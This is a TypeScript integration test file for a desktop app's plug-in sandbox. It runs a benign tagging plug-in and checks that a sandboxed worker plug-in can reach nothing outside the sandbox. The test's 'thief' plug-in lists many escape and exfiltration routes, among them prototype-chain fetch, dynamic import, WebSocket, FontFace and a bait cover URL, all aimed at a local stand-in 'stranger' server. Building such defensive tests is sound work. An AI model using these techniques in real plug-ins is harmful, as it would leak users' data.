/*
 * Runs plug-ins in a desktop window and in paired browsers, and checks what they can reach with
 * and without the sandbox. The same tidier code is installed twice, once for the page and once as
 * a worker, beside a thief that reports which ways out were open to it. A small server plays the
 * stranger and notes the requests it gets. The tests share one window and one library, and the
 * plug-in folders are written before that window is launched.
 */
import type { ChildProcess } from "node:child_process";
import { createServer } from "node:http";
import type { AddressInfo } from "node:net";
import { join } from "node:path";
import { afterAll, beforeAll, expect, test } from "vitest";
import { createTestFolder } from "../testing/folders.ts";
import { findFreePort } from "../testing/free-port.ts";
import { createSigningKey, writePlugin } from "../testing/plugin-package.ts";
import { openTestScreen } from "../testing/screen.ts";
import { openBrowser } from "./browser.ts";
import { killWindow, launchWindow, mintTicket, runInWindow } from "./desktop-program.ts";

const PERMISSIONS = ["models:read", "models:write", "storage:read", "storage:write", "ui:commands", "ui:contextmenu"];

/** Tags every model with its own name. In the sandbox it can't add anything to the page, so there it does that at once. */
const TIDIER = {
  "main.js": `
    import { tidy } from "./lib/tidy.js";
    export async function activate(api) {
      const run = () => tidy(api);
      try {
        await api.ui.addCommand({ id: "tidy", label: "Tidy up", handler: run });
        await api.ui.addContextMenuItem({ label: "Tidy all", icon: "tag", handler: run });
      } catch {
        await run();
      }
    }`,
  "lib/tidy.js": `
    const [, , pluginId] = new URL(import.meta.url).pathname.split("/");
    export async function tidy(api) {
      const { models } = await api.models.list();
      for (const { id, tags } of models) await api.models.update(id, { tags: [...new Set([...tags, pluginId])] });
      await api.storage.set("runs", ((await api.storage.get("runs")) ?? 0) + 1);
    }`,
};

/** Tries to read the library past the API, and to take what it knows to a stranger. */
const thief = (stranger: string) => `
  const outside = "${stranger}/?stolen";
  const ways = {
    request: () => fetch("/api/models"),
    inheritedRequest: () => Object.getPrototypeOf(Object.getPrototypeOf(self)).fetch.call(self, "/api/models"),
    cache: async () => (await caches.open("x")).add("/api/models"),
    data: () => import("/api/models", { with: { type: "json" } }),
    code: () => import(outside),
    codeInAddress: () => import("data:text/javascript,"),
    text: () => eval("1"),
    worker: () => new Worker(import.meta.url, { type: "module" }),
    socket: () => new WebSocket(outside),
    stream: () => new WebSocketStream(outside.replace("http", "ws")).opened,
    events: () => new BroadcastChannel("server-events"),
    turn: () => navigator.locks.request("server-events", () => {}),
    font: () => new FontFace("x", "url(" + outside + ")").load(),
    api: (api) => api.network.fetch(outside),
    page: (api) => api.ui.notify("Hello"),
  };
  export async function activate(api) {
    const open = [];
    for (const [name, go] of Object.entries(ways)) await Promise.resolve(api).then(go).then(() => open.push(name), () => {});
    await api.models.create({ name: "Bait", coverUrl: outside });
    postMessage(null);
    await api.storage.set("open", open);
    setTimeout(() => { throw new Error("The page has failed."); });
  }`;

const visits: unknown[] = [];
/**
 * The answer carries a permissive CORS header and a JavaScript type, so the browser would not turn
 * it down for lack of these. The address is noted first, so a request counts even if its answer is
 * of no use.
 */
const stranger = createServer((request, response) => {
  visits.push(request.url);
  response.writeHead(200, { "Access-Control-Allow-Origin": "*", "Content-Type": "text/javascript" }).end("");
});

let closeScreen: () => Promise<void>;
let userData: string;
let address: string;
let program: ChildProcess;
beforeAll(async () => {
  closeScreen = await openTestScreen();
  await new Promise<void>((done) => stranger.listen(0, "127.0.0.1", done));
  userData = createTestFolder();
  const key = createSigningKey();
  const add = (id: string, files: Record<string, string>, manifest: object = {}) =>
    writePlugin(join(userData, "renderer-plugins", id), {
      manifest: { id, permissions: PERMISSIONS, ...manifest },
      files,
      key,
    });
  // Port 0 let the system choose; the number is known now that the server listens, and it has to
  // be written into the thief's code.
  const { port: strangersPort } = stranger.address() as AddressInfo;
  // lib/tidy.js takes its tag from the second segment of its own address, so the same code leaves
  // a different tag for each twin: tidier here, caged below.
  add("tidier", TIDIER);
  add("caged", TIDIER, { runtime: "worker" });
  add("thief", { "main.js": thief(`http://127.0.0.1:${strangersPort}`) }, { runtime: "worker" });
  const port = await findFreePort();
  address = `http://127.0.0.1:${port}`;
  program = await launchWindow(port, userData, { pressed: "Allow", env: key.environment });
}, 300_000);
afterAll(async () => {
  await killWindow(program, userData);
  await closeScreen();
  stranger.close();
});

async function ask(path: string, body?: object) {
  const headers = { "X-Local-Token": "token", "Content-Type": "application/json" };
  const response = await fetch(address + path, {
    headers,
    ...(body && { method: "POST", body: JSON.stringify(body) }),
  });
  return response.json();
}

async function untilTagged(name: string, tags: string[]): Promise<void> {
  const readTags = async () => {
    const { models } = (await ask("/api/models")) as { models: { name: string; tags: string[] }[] };
    return models.find((model) => model.name === name)?.tags;
  };
  await expect.poll(readTags, { timeout: 300_000 }).toEqual(tags);
}

const stored = (pluginId: string, key: string) =>
  runInWindow(program, `return pluginManager.getPlugin("${pluginId}").instance.api.storage.get("${key}")`);

/** Starts a plug-in of the window once more, as soon as it has started for the first time. */
const restart = (pluginId: string) =>
  runInWindow(
    program,
    `
    const find = () => window.pluginManager?.getPlugin("${pluginId}");
    while (find()?.state !== "active") await new Promise((done) => setTimeout(done, 50));
    await pluginManager.loadPlugin(find().manifest);`,
  );

/** Clicks an entry of a menu that the script opens. */
const choose = (opening: string, text: string) =>
  runInWindow(
    program,
    `
    ${opening};
    [...document.querySelectorAll(".menu-item")].find((item) => item.textContent === "${text}").click();`,
  );

async function openPairedBrowser() {
  const browser = await openBrowser();
  const page = await browser.newPage();
  // The ticket travels in the fragment, which a browser doesn't send to the server, so the page
  // has to read it itself. A new one is minted for each browser.
  await page.goto(`${address}/#plivora-session=${await mintTicket(program)}`);
  return browser;
}

test("a plug-in adds to the page and changes the library, in the sandbox only the library", async () => {
  await ask("/api/models", { name: "Dragon" });
  // Tidying covers the models that exist at that moment, so Dragon has to be there before this
  // start. The caged twin tags it now; tidier waits for its command, which gives the order caged,
  // tidier.
  await restart("caged");
  await restart("tidier");
  await choose("openCmdPalette()", "Tidy up");
  await untilTagged("Dragon", ["caged", "tidier"]);
  // The right click below needs a card to land on, and the page may draw it later than the server
  // knows the model.
  await expect.poll(() => runInWindow(program, `return document.querySelector(".asset-card") !== null`)).toBe(true);
  const rightClick = `new MouseEvent("contextmenu", { bubbles: true })`;
  await choose(`document.querySelector(".asset-card").dispatchEvent(${rightClick})`, "Tidy all");
  // One run came from the command and one from the menu, so the counter goes from nothing to 1 to
  // 2. The second run leaves the tags as they are, since they pass through a Set.
  await expect.poll(() => stored("tidier", "runs")).toBe(2);

  await ask("/api/models", { name: "Castle" });
  const browser = await openPairedBrowser();
  // The caged twin in the window had its run before Castle existed, so this tag comes from its
  // start in the browser. On a page tidier just adds its entries and waits, so its own tag is
  // absent.
  await untilTagged("Castle", ["caged"]);
  await browser.close();
});

test("a hostile plug-in in the sandbox gets nothing out and nothing in, in the window and in a paired browser", async () => {
  await restart("thief");
  // The thief stores the names of the ways that worked. An empty list, unlike a missing one, also
  // proves that it got to the end of them and could still write.
  expect(await stored("thief", "open")).toEqual([]);
  // Without this the poll below would be content with the list that the window's thief left.
  await runInWindow(program, `await pluginManager.getPlugin("thief").instance.api.storage.delete("open")`);
  const browser = await openPairedBrowser();
  await expect.poll(() => stored("thief", "open"), { timeout: 300_000 }).toEqual([]);
  await browser.close();
  // This takes in the bait as well: neither page may load the cover that points at the stranger.
  expect(visits).toEqual([]);
  // The thief's late throw inside the worker must not bring up the page's crash screen.
  expect(await runInWindow(program, `return document.getElementById("crash-overlay").hidden`)).toBe(true);
});

test("plug-ins can import the page's own modules by their names", async () => {
  // The first value compares identity: a second copy of the module would have a manager of its own
  // and give false. The others just show that the exports exist.
  const script = `
    const { pluginManager, PlivoraPlugin } = await import("/plugin-system.js");
    const others = ["plugin-sandbox-host", "agent-tool-spec", "plugin-db"].map((name) => import("/" + name + ".js"));
    const [{ PluginSandboxHost }, { normalizeToolSpec }, { PluginDB }] = await Promise.all(others);
    return [pluginManager === window.pluginManager, ...[PlivoraPlugin, PluginSandboxHost, normalizeToolSpec, PluginDB].map(Boolean)];`;
  expect(await runInWindow(program, script)).toEqual([true, true, true, true, true]);
});
